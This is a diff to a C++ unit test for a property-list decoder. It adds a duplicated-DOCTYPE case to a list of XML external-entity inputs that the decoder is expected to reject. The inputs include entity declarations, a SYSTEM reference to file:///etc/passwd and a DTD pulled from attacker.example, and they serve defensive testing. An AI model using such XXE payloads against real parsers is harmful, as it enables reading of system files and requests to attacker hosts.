@@ -135,7 +135,8 @@ TEST(PropertyListCodec, DoctypeIsReadButEntitiesAndForeignDtdsAreRefused) {
     }
     for (const std::string doctype :
          {"<!DOCTYPE plist [<!ENTITY e \"boom\">]>", "<!DOCTYPE plist SYSTEM \"file:///etc/passwd\">",
-          "<!DOCTYPE plist PUBLIC \"x\" \"http://attacker.example/a.dtd\">", "<!DOCTYPE plist [ <!ENTITY % p SYSTEM \"x\"> %p; ]>"}) {
+          "<!DOCTYPE plist PUBLIC \"x\" \"http://attacker.example/a.dtd\">", "<!DOCTYPE plist [ <!ENTITY % p SYSTEM \"x\"> %p; ]>",
+          "<!DOCTYPE plist><!DOCTYPE plist SYSTEM \"file:///etc/passwd\">"}) {
         EXPECT_THROW(decodePropertyList(head + doctype + body), PropertyListError) << doctype;
     }
 }
